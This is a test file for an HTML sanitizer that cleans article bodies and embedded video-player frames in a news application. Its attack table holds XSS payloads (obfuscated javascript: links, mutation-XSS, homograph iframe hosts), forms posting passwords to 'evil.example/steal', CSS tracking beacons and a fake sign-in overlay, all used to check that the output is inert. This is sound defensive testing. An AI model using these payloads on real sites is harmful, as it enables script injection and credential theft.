// @vitest-environment jsdom
import { JSDOM } from 'jsdom';
import { describe, expect, it } from 'vitest';
import { createSanitizer, isAllowedPlayerAddress } from './sanitize';

const HOST = 'player.vorelan.af';
/**
 * One sanitizer, bound to the window of the test environment, serves all the tests. The player
 * host is an option of each call, so a test can change it without building another sanitizer.
 */
const sanitize = createSanitizer(window);
/**
 * Cleans with the player host alone and no extra player origin, the way a real build does.
 */
const clean = (html: string) => sanitize(html, { videoPlayerHost: HOST });

/**
 * Renders markup in a page that runs scripts, so that anything that would
 * execute sets `window.ran`. Returns the page for structural checks too.
 */
function render(markup: string): JSDOM {
  // Without `runScripts` jsdom would leave handler attributes dead, and the check of `ran` would
  // pass for any markup. A new page for each call keeps a flag set by one case out of the next.
  const page = new JSDOM('<!doctype html><body></body>', { runScripts: 'dangerously' });
  const win = page.window as unknown as { ran?: boolean; document: Document };
  // Script elements inserted through `innerHTML` do not run, by the HTML standard. A script left
  // in the markup is therefore caught by `dangerousParts`, not by the `ran` flag.
  win.document.body.innerHTML = markup;
  // Fire what a reader would trigger: clicks, focus, load/error events on every element.
  for (const element of Array.from(win.document.body.querySelectorAll('*'))) {
    // The page loads no pictures or frames by itself, so `load` and `error` have to be sent by
    // hand. A plain `Event` named click calls the handlers but follows no link, as only a
    // `MouseEvent` does that; `javascript:` addresses are left to `dangerousParts`.
    for (const type of ['click', 'mouseover', 'focus', 'load', 'error', 'toggle', 'animationstart']) {
      element.dispatchEvent(new page.window.Event(type));
    }
  }
  return page;
}

/**
 * Lists what must not be left in cleaned markup, as short descriptions instead of a yes or no, so
 * that a failed comparison with an empty list names the element and attribute at fault. It finds
 * what `render` cannot set off, such as a link address or a remote file.
 */
function dangerousParts(doc: Document): string[] {
  const found: string[] = [];
  for (const element of Array.from(doc.body.querySelectorAll('*'))) {
    const tag = element.tagName.toLowerCase();
    if (['script', 'svg', 'math', 'object', 'embed', 'base', 'meta', 'link'].includes(tag)) found.push(tag);
    // These run no script by themselves, but controls can ask the reader for a password and media
    // elements fetch from whatever host they name.
    if (['form', 'input', 'button', 'select', 'option', 'textarea', 'audio', 'video', 'source', 'track'].includes(tag)) found.push(tag);
    // `image-set` is looked for as well because it takes an address as a bare string, without
    // `url(`. A backslash counts by itself, since a CSS escape can spell a function name without
    // its letters standing in the text.
    if (/url|image-set|@import|\\/i.test(element.getAttribute('style') ?? '')) found.push(`${tag}[style=${element.getAttribute('style')}]`);
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      // Drops spaces, tabs and control characters before the scheme is compared, because a browser
      // ignores leading blanks and any tab or line break inside an address. A value of two spaces,
      // `jav`, a tab and `ascript:window.ran = true` is compared as `javascript:window.ran=true`.
      const value = attribute.value.replace(/[^\x21-\x7e]/g, '').toLowerCase();
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      if (name === 'srcdoc') found.push(`${tag}[srcdoc]`);
      // Tests every attribute, not just `href` and `src`, so that `action`, `formaction`, `data`
      // and the `values` of an animation are covered too.
      if (/^(javascript|vbscript):/.test(value)) found.push(`${tag}[${name}=${value}]`);
      // An image may carry its own data, which is only drawn; in a link or a frame a `data:`
      // address can be a whole document with scripts.
      if (tag !== 'img' && /^data:/.test(value)) found.push(`${tag}[${name}=data:]`);
    }
    // Judges the attribute as it is written; the `src` property would give the address after the
    // page had resolved it.
    if (tag === 'iframe' && !isAllowedPlayerAddress(element.getAttribute('src'), HOST)) {
      found.push(`iframe[src=${element.getAttribute('src')}]`);
    }
  }
  return found;
}

describe('sanitizeHtml', () => {
  // Each entry is a name and a piece of markup holding the word "kept" as text, which proves that
  // the sanitizer did not simply return nothing. In some the word stands inside the element that
  // must go, as in the button of the form with a script action, so the tag has to be removed
  // without its content. No entry may hold a frame that is allowed, because the test expects none
  // to be left.
  const attacks: Array<[string, string]> = [
    ['script element', '<p>kept</p><script>window.ran = true</script>'],
    ['script with src', '<p>kept</p><script src="https://evil.example/x.js"></script>'],
    ['img onerror', '<p>kept</p><img src="x" onerror="window.ran = true">'],
    ['body onload', '<body onload="window.ran = true"><p>kept</p></body>'],
    ['mixed-case handler', '<p>kept</p><a href="#" OnClIcK="window.ran = true">a</a>'],
    ['details ontoggle', '<details open ontoggle="window.ran = true"><summary>kept</summary></details>'],
    ['javascript link', '<a href="javascript:window.ran = true">kept</a>'],
    ['obfuscated javascript link', '<a href="  jav&#x09;ascript:window.ran = true">kept</a>'],
    ['entity-encoded javascript link', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.ran=true">kept</a>'],
    ['data link', '<a href="data:text/html,<script>window.ran=true</script>">kept</a>'],
    ['form action javascript', '<form action="javascript:window.ran=true"><button>kept</button></form>'],
    ['svg onload', '<p>kept</p><svg onload="window.ran = true"><circle r="5"></circle></svg>'],
    ['svg script', '<p>kept</p><svg><script>window.ran = true</script></svg>'],
    ['svg animate href', '<p>kept</p><svg><a><animate attributeName="href" values="javascript:window.ran=true"/><text>x</text></a></svg>'],
    ['mathml namespace confusion', '<p>kept</p><math><mtext><table><mglyph><style><img src=x onerror="window.ran=true"></style></mglyph></table></mtext></math>'],
    ['noscript mutation', '<p>kept</p><noscript><p title="</noscript><img src=x onerror=window.ran=true>"></noscript>'],
    ['object data', '<p>kept</p><object data="javascript:window.ran=true"></object>'],
    ['embed', '<p>kept</p><embed src="https://evil.example/x.swf">'],
    ['base href', '<base href="https://evil.example/"><p>kept</p>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.ran=true"><p>kept</p>'],
    ['iframe from another host', '<p>kept</p><iframe src="https://evil.example/embed/1"></iframe>'],
    ['iframe on a look-alike host', '<p>kept</p><iframe src="https://player.vorelan.af.evil.example/embed/1"></iframe>'],
    ['iframe on a sub-domain', '<p>kept</p><iframe src="https://x.player.vorelan.af/embed/1"></iframe>'],
    ['iframe on a homograph host', '<p>kept</p><iframe src="https://pl\u0430yer.vorelan.af/embed/1"></iframe>'],
    ['iframe on the host with a trailing dot', '<p>kept</p><iframe src="https://player.vorelan.af./embed/1"></iframe>'],
    ['iframe with a backslash before the host', '<p>kept</p><iframe src="https://evil.example\\@player.vorelan.af/embed/1"></iframe>'],
    ['iframe with user name', '<p>kept</p><iframe src="https://player.vorelan.af@evil.example/embed/1"></iframe>'],
    ['iframe with a port', '<p>kept</p><iframe src="https://player.vorelan.af:8443/embed/1"></iframe>'],
    ['iframe over plain http with a port', '<p>kept</p><iframe src="http://player.vorelan.af:8080/embed/1"></iframe>'],
    ['scheme-less iframe of another host', '<p>kept</p><iframe src="//evil.example/embed/1"></iframe>'],
    ['scheme-less iframe with user name', '<p>kept</p><iframe src="//player.vorelan.af@evil.example/embed/1"></iframe>'],
    ['iframe javascript src', '<p>kept</p><iframe src="javascript:window.ran=true"></iframe>'],
    ['iframe data src', '<p>kept</p><iframe src="data:text/html,<script>parent.ran=true</script>"></iframe>'],
    ['srcdoc iframe', '<p>kept</p><iframe srcdoc="<script>parent.ran=true</script>"></iframe>'],
    ['iframe without src', '<p>kept</p><iframe></iframe>'],
    ['password form', '<form action="https://evil.example/steal" method="post"><p>kept</p><input type="password" name="p"><input type="submit"></form>'],
    ['input outside a form', '<p>kept</p><input type="password" form="f" autofocus>'],
    ['button with formaction', '<p>kept</p><button formaction="https://evil.example/steal">Log in</button>'],
    ['select and textarea', '<p>kept</p><select name="s"><option>a</option></select><textarea name="t">x</textarea>'],
    ['remote audio', '<p>kept</p><audio src="https://evil.example/track.mp3" autoplay></audio>'],
    ['remote video with sources', '<p>kept</p><video autoplay poster="https://evil.example/p.jpg"><source src="https://evil.example/v.mp4"><track src="https://evil.example/t.vtt"></video>'],
    ['style url', '<p style="background: url(https://evil.example/pixel)">kept</p>'],
    ['style url among harmless declarations', '<p style="color: red; background-image: url(\'https://evil.example/p\')">kept</p>'],
    ['style image-set', '<p style="background-image: image-set(\'https://evil.example/p\' 1x)">kept</p>'],
    ['style url hidden by an escape', '<p style="background: u\\72l(https://evil.example/p)">kept</p>'],
    ['style list image', '<ul><li style="list-style-image: URL(https://evil.example/p)">kept</li></ul>'],
  ];

  it.each(attacks)('%s: the text survives and nothing runs', (_name, attack) => {
    const output = clean(attack);
    // The output is parsed afresh here, as the application's page would do it. Markup that changes
    // its meaning on a second parse, as the `noscript` and MathML entries try to, is thus judged
    // in its final form.
    const page = render(output);
    const doc = page.window.document;
    expect(doc.body.textContent).toContain('kept');
    expect(dangerousParts(doc)).toEqual([]);
    // Frames in the entries write to `parent.ran`, which is this same flag, so a script inside a
    // frame would show here as well.
    expect((page.window as unknown as { ran?: boolean }).ran).toBeUndefined();
    expect(doc.querySelectorAll('iframe')).toHaveLength(0);
  });

  it.each([
    ['a picture without an address', '<p>kept</p><img data-held-src="https://tracker.example/t.gif" alt="">'],
    ['a picture with a relative address', '<p>kept</p><img src="img/logo.jpg" data-held-src="https://tracker.example/t.gif">'],
    ['a player frame', '<p>kept</p><iframe src="https://player.vorelan.af/v/1" data-held-src="https://evil.example/embed"></iframe>'],
    ['a player button on any element', '<p data-held-player>kept</p>'],
  ])('takes the data saver\'s own markers off %s, so that no tap loads an unchecked address', (_name, markup) => {
    const doc = render(clean(markup)).window.document;
    expect(doc.body.textContent).toContain('kept');
    expect(doc.querySelectorAll('[data-held-src], [data-held-player]')).toHaveLength(0);
  });

  it('the renderer used above does run scripts, so a pass means the markup is inert', () => {
    // Goes around the sanitizer on purpose. The `error` event sent by `render` fires the handler,
    // so a change that stops `render` from running handlers fails here instead of letting the
    // entries above pass unnoticed.
    const page = render('<img src="x" onerror="window.ran = true">');
    expect((page.window as unknown as { ran?: boolean }).ran).toBe(true);
  });

  it('keeps formatting, links, images and tables of an ordinary body', () => {
    const body =
      '<h2>Title</h2><p>A <strong>bold</strong> and <em>quiet</em> <a href="https://vorelan.af/en/a">link</a>.</p>' +
      '<ul><li>one</li></ul><blockquote>quote</blockquote>' +
      '<img src="https://vorelan.af/sites/default/files/a.jpg" alt="A picture" width="300" height="200">' +
      '<table><tbody><tr><td>cell</td></tr></tbody></table><p dir="rtl">د افغانستان خبرونه</p>' +
      '<p class="styled" style="color: red; background: url(https://evil.example/p)">styled</p>';
    const doc = render(clean(body)).window.document;
    expect(doc.querySelector('h2')?.textContent).toBe('Title');
    expect(doc.querySelector('strong')?.textContent).toBe('bold');
    expect(doc.querySelector('a')?.getAttribute('href')).toBe('https://vorelan.af/en/a');
    expect(doc.querySelector('img')?.getAttribute('src')).toBe('https://vorelan.af/sites/default/files/a.jpg');
    expect(doc.querySelector('img')?.getAttribute('width')).toBe('300');
    // A parser drops a `td` that stands outside a table, so finding the cell shows that the table
    // around it was kept too.
    expect(doc.querySelector('td')?.textContent).toBe('cell');
    expect(doc.querySelector('p[dir="rtl"]')?.textContent).toBe('د افغانستان خبرونه');
    // Only the declaration that fetches goes.
    expect(doc.querySelector<HTMLElement>('p.styled')?.style.color).toBe('red');
  });

  it.each([
    ['a picture of the text', '<img src="https://vorelan.af/a.jpg" alt="">', 'lazy'],
    ["one the editor asked to load at once", '<img src="https://vorelan.af/a.jpg" loading="eager" alt="">', 'eager'],
  ])('asks for %s as the reader nears it, decoded off the main thread', (_case, body, loading) => {
    const img = render(clean(body)).window.document.querySelector('img');
    expect(img?.getAttribute('loading')).toBe(loading);
    expect(img?.getAttribute('decoding')).toBe('async');
  });

  // A `srcdoc` left in place would win over `src` and replace the player, and a `name` would let
  // links elsewhere open inside the frame. The size and the address with its query must come
  // through untouched.
  it('keeps the video player frame and strips what could give it other content or a target name', () => {
    const output = clean(
      '<p>watch</p><iframe src="https://player.vorelan.af/embed/42?autoplay=0" width="560" height="315" ' +
        'frameborder="0" allowfullscreen name="top" style="position:fixed" srcdoc="<b>x</b>" onload="window.ran=true"></iframe>',
    );
    const frame = render(output).window.document.querySelector('iframe');
    expect(frame?.getAttribute('src')).toBe('https://player.vorelan.af/embed/42?autoplay=0');
    expect(frame?.getAttribute('width')).toBe('560');
    expect(frame?.hasAttribute('allowfullscreen')).toBe(true);
    for (const removed of ['name', 'style', 'srcdoc', 'onload']) expect(frame?.hasAttribute(removed)).toBe(false);
  });

  // The values sent by the server are replaced, not merged: none of its tokens is left. The player
  // may run scripts and use its own origin, but may not open windows or navigate the application.
  // With `strict-origin` it learns the origin of the embedding page and not its full address.
  it('gives the player frame the narrowest sandbox, permissions and referrer policy, whatever the server asked for', () => {
    const output = clean(
      '<iframe src="https://player.vorelan.af/embed/42" sandbox="allow-top-navigation allow-popups" allow="camera; geolocation" referrerpolicy="unsafe-url"></iframe>',
    );
    const frame = render(output).window.document.querySelector('iframe');
    expect([frame?.getAttribute('sandbox'), frame?.getAttribute('allow'), frame?.getAttribute('referrerpolicy')]).toEqual([
      'allow-scripts allow-same-origin',
      'fullscreen',
      'strict-origin',
    ]);
  });

  it('matches the player host whatever its letter case', () => {
    // Only the number of frames is checked; how the letters of the host come out is covered by the
    // capitals entry further down.
    const output = clean('<iframe src="https://PLAYER.Vorelan.AF/embed/1"></iframe>');
    expect(render(output).window.document.querySelectorAll('iframe')).toHaveLength(1);
  });

  describe('a player address of the host without "https:"', () => {
    // Gives the written address of every frame in document order, so one comparison covers how
    // many were kept, their order and their exact text.
    const frames = (output: string) => Array.from(render(output).window.document.querySelectorAll('iframe')).map((f) => f.getAttribute('src'));
    it.each([
      ['scheme-less', '<iframe src="//player.vorelan.af/embed/1"></iframe>', ['https://player.vorelan.af/embed/1']],
      ['over http', '<iframe src="http://player.vorelan.af/embed/1?t=3"></iframe>', ['https://player.vorelan.af/embed/1?t=3']],
      ['over http in capitals', '<iframe src="HTTP://Player.Vorelan.af/embed/1"></iframe>', ['https://Player.Vorelan.af/embed/1']],
      [
        'one over http beside a scheme-less one (a body the address fix leaves as it is)',
        '<iframe src="http://player.vorelan.af/embed/1"></iframe><p>and</p><iframe src="//player.vorelan.af/embed/2"></iframe>',
        ['https://player.vorelan.af/embed/1', 'https://player.vorelan.af/embed/2'],
      ],
      [
        'a second scheme-less one after the one the fix gave "https:"',
        '<iframe src="https://player.vorelan.af/embed/1"></iframe><iframe src="//player.vorelan.af/embed/2"></iframe>',
        ['https://player.vorelan.af/embed/1', 'https://player.vorelan.af/embed/2'],
      ],
    ])('%s is kept over https', (_name, body, expected) => {
      expect(frames(clean(body))).toEqual(expected);
    });
  });

  describe('the stand-in\'s own player origin, allowed by the demo build', () => {
    // Plain http with a port, which the rule for the player host refuses, so a frame from here can
    // pass only through the `standInPlayerOrigin` option.
    const STAND_IN = 'http://127.0.0.1:8100';
    const demo = (html: string) => sanitize(html, { videoPlayerHost: HOST, standInPlayerOrigin: STAND_IN });
    // A frame that was removed and a frame without an address both come out as null, the value the
    // refused entries expect.
    const src = (output: string) => render(output).window.document.querySelector('iframe')?.getAttribute('src') ?? null;
    // Scheme, name and port must all match: 8101 is refused beside 8100, and so is `localhost`,
    // though it usually names the same machine. The entry with a user name has the same origin
    // once parsed, so comparing origins alone would let it through.
    it.each([
      ['its player', `<iframe src="${STAND_IN}/media/player/5"></iframe>`, `${STAND_IN}/media/player/5`],
      ['the real host still', '<iframe src="https://player.vorelan.af/embed/1"></iframe>', 'https://player.vorelan.af/embed/1'],
      ['another port of the same machine', '<iframe src="http://127.0.0.1:8101/media/player/5"></iframe>', null],
      ['the same port over another name', '<iframe src="http://localhost:8100/media/player/5"></iframe>', null],
      ['its origin with a user name', '<iframe src="http://x@127.0.0.1:8100/media/player/5"></iframe>', null],
    ])('%s', (_name, body, expected) => {
      expect(src(demo(body))).toBe(expected);
    });

    it.each([
      ['its player runs in an origin of its own', `<iframe src="${STAND_IN}/media/player/5" sandbox="allow-same-origin allow-scripts"></iframe>`, 'allow-scripts'],
      ['the real host keeps its own origin', '<iframe src="https://player.vorelan.af/embed/1"></iframe>', 'allow-scripts allow-same-origin'],
    ])('%s', (_name, body, sandbox) => {
      expect(render(demo(body)).window.document.querySelector('iframe')?.getAttribute('sandbox')).toBe(sandbox);
    });

    it('is refused by a real build, which names none', () => {
      // `clean` names no extra origin, so the address accepted in the table above is refused here.
      expect(src(clean(`<iframe src="${STAND_IN}/media/player/5"></iframe>`))).toBeNull();
    });
  });

  it('refuses every iframe when no player host is configured', () => {
    const output = sanitize('<iframe src="https://player.vorelan.af/embed/1"></iframe>', { videoPlayerHost: '' });
    // The same address passes when a host is configured, so the refusal comes from the setting.
    // Looking for the bare word in the output also rules out a tag left behind as escaped text.
    expect(output).not.toContain('iframe');
  });

  describe('keeps markup in its own box', () => {
    // A link stretched over the whole screen and posing as a sign-in message: `position: fixed`
    // takes it out of the article, and `inset` and `z-index` spread it over everything else.
    const overlay =
      '<p>News</p><a href="https://evil.example/login" style="position: fixed; inset: 0; z-index: 2147483647; background: white; color: red">' +
      'Your session expired. Tap to sign in again.</a>';

    it('a full-screen fixed link loses its pinning but keeps its other styles, and opens outside the application', () => {
      const link = render(clean(overlay)).window.document.querySelector('a')!;
      // Removing `position` is enough to bring the link back into the text, since `inset` has no
      // effect on an element that is not positioned. The colour shows that the rest of the
      // attribute was not thrown away with it.
      expect(link.style.position).toBe('');
      expect(link.style.color).toBe('red');
      expect([link.getAttribute('target'), link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
    });

    // An empty expected value means that the declaration was dropped. `fixed` and `sticky` hold on
    // to the screen while the reader scrolls, so they go, in any letter case and with `!important`
    // too. `relative` and `absolute` stay.
    it.each([
      ['sticky', '<div style="position:sticky;top:0">pinned</div>', ''],
      ['upper case with priority', '<div style="POSITION: Fixed !important">pinned</div>', ''],
      ['relative stays', '<div style="position: relative; top: 2px">pinned</div>', 'relative'],
      ['absolute stays, for the box to confine', '<div style="position:absolute">pinned</div>', 'absolute'],
    ])('position %s', (_name, markup, expected) => {
      expect(render(clean(markup)).window.document.querySelector('div')!.style.position).toBe(expected);
    });

    it('drops style sheets, which would restyle the whole application, and keeps the text around them', () => {
      const output = clean('<p>kept</p><style>ion-header { display: none } body::after { content: "x"; position: fixed }</style><p>also</p>');
      expect(output).not.toContain('<style');
      // The paragraph after the style sheet must survive, so the removal ends where the sheet
      // does.
      expect(output).toContain('also');
    });

    // The target is set on relative links as well, and a link's own `_top` and `opener` are
    // overwritten. With `noopener` the opened page gets no handle on the application's window, and
    // with `noreferrer` it is not told where the reader came from.
    it.each([
      ['an absolute link', '<a href="https://vorelan.af/en/a">a</a>'],
      ['a site-relative link', '<a href="/node/5">a</a>'],
      ['a link that names its own target', '<a href="https://vorelan.af" target="_top" rel="opener">a</a>'],
      ['an image map area', '<map name="m"><area href="https://vorelan.af" alt="a"></map>'],
    ])('%s opens outside the application', (_name, markup) => {
      // Selecting by `[href]` finds the `area` of an image map as well as an `a`.
      const link = render(clean(markup)).window.document.querySelector('[href]')!;
      expect([link.getAttribute('target'), link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer']);
    });

    // Without an `href` the element is a place to jump to and opens nothing, so a target would
    // have no meaning.
    it('an anchor without an address is left as it is', () => {
      const anchor = render(clean('<a name="part2">Part 2</a>')).window.document.querySelector('a')!;
      expect(anchor.hasAttribute('target')).toBe(false);
    });
  });

  // A missing body must give an empty text, not the words "null" or "undefined". The bare third
  // entry is passed as a single argument, just like the two wrapped in lists.
  it.each([[null], [undefined], ['']])('gives an empty text for %s', (input) => {
    expect(sanitize(input, { videoPlayerHost: HOST })).toBe('');
  });
});
